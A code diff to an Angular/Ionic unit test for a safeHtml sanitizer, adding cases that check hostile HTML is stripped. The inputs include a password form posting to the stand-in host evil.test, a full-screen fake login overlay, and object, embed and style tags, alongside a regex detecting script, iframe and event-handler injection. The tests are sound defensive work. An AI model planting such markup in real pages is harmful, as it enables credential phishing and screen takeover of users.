@@ -1,6 +1,7 @@
 import { TestBed } from '@angular/core/testing';
 import { AlertController, IonicSafeString } from '@ionic/angular';
-import { Alerts, safeHtml } from './overlays';
+import { Alerts } from './overlays';
+import { safeHtml } from './safe-html';
 
 describe('safeHtml', () => {
   it.each([
@@ -14,6 +15,17 @@ describe('safeHtml', () => {
     const out = safeHtml(html);
     expect(out).toContain(text);
     expect(out).not.toMatch(/<script|<iframe|\son\w+=|javascript:/i);
+  });
+
+  it.each([
+    ['a form that would post what is typed elsewhere', '<form action="https://evil.test/"><input type="password" name="p"><button>Invia</button></form><b>resta</b>'],
+    ['a text area and a select', '<textarea>x</textarea><select><option>a</option></select><b>resta</b>'],
+    ['an object, an embed and a style sheet', '<object data="x.swf"></object><embed src="x"><style>body{display:none}</style><b>resta</b>'],
+    ['an inline style laying a fake screen over the app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Accedi di nuovo</div><b>resta</b>'],
+  ])('drops %s', (_name, html) => {
+    const out = safeHtml(html);
+    expect(out).toContain('<b>resta</b>');
+    expect(out).not.toMatch(/<(form|input|button|textarea|select|option|object|embed|style)\b|\sstyle=|\saction=/i);
   });
 
   it('keeps bold and paragraph markup', () => {
